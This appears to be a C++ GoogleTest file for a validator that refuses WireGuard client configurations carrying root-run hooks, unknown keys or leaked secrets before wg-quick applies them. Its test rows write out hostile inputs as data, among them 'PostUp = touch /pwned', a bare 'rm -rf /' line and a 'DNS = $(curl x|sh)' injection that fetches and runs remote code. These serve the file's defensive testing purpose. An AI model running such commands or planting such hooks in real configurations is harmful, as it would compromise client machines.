// The check of a downloaded client configuration, before wg-quick runs it as
// root on the client machine.

#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "meshward/client_config.hpp"

namespace mw::meshward {
namespace {

constexpr const char* kServerForm =
    "[Interface]\n"
    "Address = 10.101.255.254/32,fd00::fffe/128\n"
    "PrivateKey = cPghIYvSnLf6Ban0jC5pL4Ra1V1Vo4DG2Ni9vEyB4oI=\n"
    "MTU = 1420\n"
    "\n"
    "[Peer]\n"
    "PublicKey = xTIBA5rboUvnH4htodjb6e697QjLERt1NAB4mZqp8Dg=\n"
    "AllowedIPs = 10.101.0.0/16,fd00::/64\n"
    "Endpoint = 198.18.0.14:51821\n"
    "PersistentKeepalive = 20\n";

TEST(ClientConfig, WhatWireGuardAndWgQuickDefineIsAccepted) {
  // The parts a tunnel cannot do without, for rows about something else.
  const std::string interface = "[Interface]\nPrivateKey = a\nAddress = 10.0.0.2/32\n";
  // This one ends inside [Peer]. In the second row PresharedKey is appended after it and so counts
  // as a peer key, while ListenPort and the others stand before it and count as interface keys.
  const std::string peer =
      "[Peer]\nPublicKey = b\nAllowedIPs = 10.0.0.0/24\nEndpoint = 1.2.3.4:1\n";
  // The rows with a hook word show that only the key name counts: PostUp after a # and postup
  // inside an Endpoint value are both harmless. The last row shows that one complete peer is
  // enough, since its second peer has a PublicKey and nothing else.
  const std::vector<std::pair<const char*, std::string>> accepted = {
      {"the server's own form", kServerForm},
      {"every other key of both sections",
       interface +
           "ListenPort = 51820\nFwMark = 0x1\nDNS = 1.1.1.1\nTable = off\n"
           "SaveConfig = false\n" +
           peer + "PresharedKey = AAAA\n"},
      {"comments, blanks and line ends of another system",
       "# made by the server\r\n[Interface] # the client\r\n  PrivateKey=abc  \r\n\t\r\n"
       "Address=10.0.0.2/32\r\n" +
           peer},
      {"keys and sections in any case, as wg and wg-quick read them",
       "[INTERFACE]\nprivatekey = a\nADDRESS = 10.0.0.2/32\n[peer]\nALLOWEDIPS = 0.0.0.0/0\n"
       "publickey = b\nendPOINT = 1.2.3.4:1\n"},
      {"a hook word inside a comment", interface + "MTU = 1420 # no PostUp here\n" + peer},
      {"a hook word as a value", interface + "[Peer]\nPublicKey = b\nAllowedIPs = 10.0.0.0/24\n"
                                             "Endpoint = postup.example:51820\n"},
      {"DNS as a list of IPv4 and IPv6 addresses",
       interface + "DNS = 10.0.0.1, fd00::53,1.1.1.1\n" + peer},
      {"a second peer that lacks what the first has", interface + peer + "[Peer]\nPublicKey = c\n"},
  };
  for (const auto& [why, text] : accepted) {
    SCOPED_TRACE(why);
    const auto checked = checkClientConfig(text);
    // The message after << is evaluated only when the expectation fails, so error() is not called
    // on a result that holds a value.
    EXPECT_TRUE(checked.has_value()) << checked.error().text;
  }
}

TEST(ClientConfig, HooksAndAnythingUnknownAreRefusedByName) {
  struct Row {
    const char* why;
    std::string text;
    std::string error;
  };
  const std::string prefix = "the client configuration is refused: ";
  // Many of these texts also lack a private key, an address or a peer, yet the expected error is
  // about the bad line: a refused line wins over a missing part. Hooks are refused in either
  // section. The name is echoed with its own case but without inner blanks, so "Post Up" is
  // reported as PostUp and "postup" stays postup. A section name that is not a plain word is not
  // echoed at all.
  const std::vector<Row> rows = {
      {"PostUp after valid lines", std::string(kServerForm) + "PostUp = touch /pwned\n",
       "key PostUp would run a command as root on the client (line 11)"},
      {"PreUp", "[Interface]\nPreUp = id\n",
       "key PreUp would run a command as root on the client (line 2)"},
      {"PreDown", "[Interface]\nPreDown=id\n",
       "key PreDown would run a command as root on the client (line 2)"},
      {"PostDown in a peer section", "[Peer]\nPostDown = id\n",
       "key PostDown would run a command as root on the client (line 2)"},
      {"a hook in another case", "[Interface]\npostup = id\n",
       "key postup would run a command as root on the client (line 2)"},
      {"a hook with blanks inside its name, which wg ignores", "[Interface]\nPost Up = id\n",
       "key PostUp would run a command as root on the client (line 2)"},
      {"an unknown key", "[Interface]\nPrivateKey = a\nExec = id\n",
       "unknown key Exec in [Interface] (line 3)"},
      {"a peer key in the interface section", "[Interface]\nEndpoint = 1.2.3.4:1\n",
       "unknown key Endpoint in [Interface] (line 2)"},
      {"an interface key in a peer section", "[Peer]\nAddress = 10.0.0.1/32\n",
       "unknown key Address in [Peer] (line 2)"},
      {"an unknown section", "[Interface]\n[Script]\n", "unknown section [Script] (line 2)"},
      {"an unknown section that is not a word", "[Interface]\n[Sc ript=cPnbAPbD]\n",
       "an unknown section (line 2)"},
      {"a key before any section", "PrivateKey = a\n",
       "key PrivateKey outside of any section (line 1)"},
      {"a line without a value", "[Interface]\nrm -rf /\n",
       "a line that is not key = value (line 2)"},
  };
  for (const auto& row : rows) {
    SCOPED_TRACE(row.why);
    const auto checked = checkClientConfig(row.text);
    // Must be an ASSERT, because error() below is only valid on a refusal. It ends the whole test,
    // so later rows do not run after a failure here.
    ASSERT_FALSE(checked.has_value());
    EXPECT_EQ(checked.error().text, prefix + row.error);
  }
}

// A file wg-quick would bring up as no tunnel at all is refused, naming what
// it lacks and the line of the section (or the last line when there is none).
TEST(ClientConfig, AFileWithoutATunnelIsRefused) {
  struct Row {
    const char* why;
    std::string text;
    std::string error;
  };
  const std::string prefix = "the client configuration is refused: ";
  const std::string peer =
      "[Peer]\nPublicKey = b\nAllowedIPs = 10.0.0.0/24\nEndpoint = 1.2.3.4:1\n";
  const std::vector<Row> rows = {
      {"an empty file", "", "no [Interface] section (line 0)"},
      {"only comments", "# nothing\n\n", "no [Interface] section (line 2)"},
      {"a peer alone", peer, "no [Interface] section (line 4)"},
      {"no private key", "[Interface]\nAddress = 10.0.0.2/32\n" + peer,
       "[Interface] without PrivateKey (line 1)"},
      {"an empty private key", "[Interface]\nPrivateKey =\nAddress = 10.0.0.2/32\n" + peer,
       "[Interface] without PrivateKey (line 1)"},
      {"no address", "\n[Interface]\nPrivateKey = a\n" + peer,
       "[Interface] without Address (line 2)"},
      {"no [Peer] (the download without its peer)",
       "[Interface]\nPrivateKey = a\nAddress = 10.0.0.2/32\n", "no [Peer] section (line 3)"},
      {"a peer without an endpoint",
       "[Interface]\nPrivateKey = a\nAddress = 10.0.0.2/32\n[Peer]\nPublicKey = b\n"
       "AllowedIPs = 10.0.0.0/24\n",
       "no [Peer] with PublicKey, AllowedIPs and Endpoint (line 4)"},
      {"keys split over two peers",
       "[Interface]\nPrivateKey = a\nAddress = 10.0.0.2/32\n[Peer]\nPublicKey = b\n"
       "[Peer]\nAllowedIPs = 10.0.0.0/24\nEndpoint = 1.2.3.4:1\n",
       "no [Peer] with PublicKey, AllowedIPs and Endpoint (line 4)"},
  };
  for (const auto& row : rows) {
    SCOPED_TRACE(row.why);
    const auto checked = checkClientConfig(row.text);
    ASSERT_FALSE(checked.has_value());
    EXPECT_EQ(checked.error().text, prefix + row.error);
  }
}

// A refusal names the line number and the key, never the line: a stray line
// may hold the private key, and the refusal reaches the log.
TEST(ClientConfig, RefusalsNeverRepeatTheLine) {
  // The trailing = matters: alone on a line, this text parses as a key with an empty value, not as
  // a line without one. What stands before the = is only letters and digits, so a check for word
  // characters alone would echo it.
  const std::string secret = "cPghIYvSnLf6Ban0jC5pL4Ra1V1Vo4DG2Ni9vEyB4oI=";
  struct Row {
    const char* why;
    std::string text;
    std::string error;
  };
  // The misspelt key may be named because the secret is in its value, which is left out. For DNS,
  // one bad entry refuses the whole list, and an empty value or the empty entry after a trailing
  // comma counts as bad. The value is not quoted in the error.
  const std::vector<Row> rows = {
      {"the key alone on a line", "[Interface]\n" + secret + "\n",
       "an unknown key in [Interface] (line 2)"},
      {"the key before any section", secret + "\n", "a key outside of any section (line 1)"},
      {"a misspelt key name", "[Interface]\nPrivatKey = " + secret + "\n",
       "unknown key PrivatKey in [Interface] (line 2)"},
      {"DNS with a search domain", "[Interface]\nDNS = 10.0.0.1, corp.example\n",
       "key DNS lists something else than IP addresses (line 2)"},
      {"DNS with a command", "[Interface]\nDNS = $(curl x|sh)\n",
       "key DNS lists something else than IP addresses (line 2)"},
      {"DNS with nothing", "[Interface]\nDNS =\n",
       "key DNS lists something else than IP addresses (line 2)"},
      {"DNS with a trailing comma", "[Interface]\nDNS = 1.1.1.1,\n",
       "key DNS lists something else than IP addresses (line 2)"},
  };
  for (const auto& row : rows) {
    SCOPED_TRACE(row.why);
    const auto checked = checkClientConfig(row.text);
    ASSERT_FALSE(checked.has_value());
    EXPECT_EQ(checked.error().text, "the client configuration is refused: " + row.error);
    // Looks for the first eight characters only, so a shortened echo of the secret fails as well
    // as a full one.
    EXPECT_EQ(checked.error().text.find(secret.substr(0, 8)), std::string::npos);
  }
}

}  // namespace
}  // namespace mw::meshward
